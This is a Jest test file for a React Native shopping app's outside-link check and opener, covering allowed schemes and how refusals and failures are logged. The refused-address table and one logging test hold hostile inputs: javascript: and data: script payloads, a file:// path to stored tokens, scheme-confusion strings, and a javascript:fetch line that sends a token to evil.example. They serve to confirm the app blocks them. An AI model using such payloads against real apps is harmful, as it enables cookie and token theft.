/*
 * Checks which addresses may leave the app and what happens when one is handed over, refused or
 * fails to open. The first group tests the decision alone; the second goes through
 * `openOutsideUrl` with the link opener and the console replaced, so nothing really opens and the
 * log can be read back.
 */
import { Linking } from "react-native";

import { isOpenableUrl, openOutsideUrl } from "./outside-url";

describe("which outside addresses the app opens", () => {
  test.each([
    // address, opened in a release build, opened in other builds
    ["https://www.drogistxl.example/product/1", true, true],
    ["HTTPS://www.drogistxl.example/product/1?ref=app#top", true, true],
    ["https://127.0.0.1:4010/nl/privacy-policy", true, true],
    ["http://127.0.0.1:4010/nl/terms-and-conditions", false, true],
    ["//evil.example/product/1", false, false],
    ["javascript:alert(document.cookie)", false, false],
    ["JavaScript://example.com/%0aalert(1)", false, false],
    ["data:text/html,<script>alert(1)</script>", false, false],
    ["intent://scan/#Intent;scheme=zxing;end", false, false],
    ["file:///data/data/nl.drugstoredeals.app/files/tokens", false, false],
    ["ftp://files.example/x", false, false],
    ["https:evil.example", false, false],
    ["https://", false, false],
    ["https:///path-without-host", false, false],
    ["https:\\\\evil.example", false, false],
    [" https://www.drogistxl.example/product/1", false, false],
    ["https://www.drogistxl.example/product/1\njavascript:alert(1)", false, false],
    ["https://www.drogistxl.example/a b", false, false],
    ["/product/1", false, false],
    ["", false, false],
  ])("%j: release %s, other builds %s", (url, inRelease, inOtherBuilds) => {
    // The build kind is passed explicitly, so the result does not depend on the environment in
    // `Config`.
    expect(isOpenableUrl(url, true)).toBe(inRelease);
    expect(isOpenableUrl(url, false)).toBe(inOtherBuilds);
  });
});

describe("opening an outside address", () => {
  let openURL: jest.SpyInstance;
  let consoleError: jest.SpyInstance;
  beforeEach(() => {
    // The platform's opener is a mock already in the test set-up: start each test without its calls.
    openURL = jest.spyOn(Linking, "openURL").mockClear().mockResolvedValue(true);
    consoleError = jest.spyOn(console, "error").mockImplementation(() => undefined);
  });
  afterEach(() => jest.restoreAllMocks());

  test("hands an https address to the platform's link opener and logs nothing", () => {
    // True means only that the address was handed over; the opener's promise is not awaited.
    expect(openOutsideUrl("https://www.drogistxl.example/product/1", "the shop page")).toBe(true);
    expect(openURL).toHaveBeenCalledWith("https://www.drogistxl.example/product/1");
    expect(consoleError).not.toHaveBeenCalled();
  });

  // The logged scheme comes from a looser pattern than the one that decides: it needs only a name
  // and a colon, so "javascript:" is reported although no "//" follows, while an address starting
  // with "//" gives "none".
  test("does not open any other address, and logs its scheme but not the address", () => {
    expect(openOutsideUrl("javascript:fetch('https://evil.example/?t='+token)", "the shop page")).toBe(false);
    expect(openOutsideUrl("//evil.example/product/1", "the shop page")).toBe(false);
    expect(openURL).not.toHaveBeenCalled();
    // Comparing the complete list of calls also proves that no further argument carries the
    // address.
    expect(consoleError.mock.calls).toEqual([
      ["Refused to open the shop page: not a web address the app opens", { scheme: "javascript" }],
      ["Refused to open the shop page: not a web address the app opens", { scheme: "none" }],
    ]);
  });

  test("logs a failure of the link opener instead of raising", async () => {
    openURL.mockRejectedValue(new Error("No browser"));
    expect(openOutsideUrl("https://www.drogistxl.example/product/1", "the shop page")).toBe(true);
    // The rejection reaches the `catch` handler only after `openOutsideUrl` has returned. These
    // waits let pending promise callbacks run; without them the check below would come before the
    // log entry.
    await Promise.resolve();
    await Promise.resolve();
    // The logger reduces the error to its name and message, so the expected object has no stack.
    expect(consoleError).toHaveBeenCalledWith("Failed to open the shop page", {
      name: "Error",
      message: "No browser",
    });
  });
});
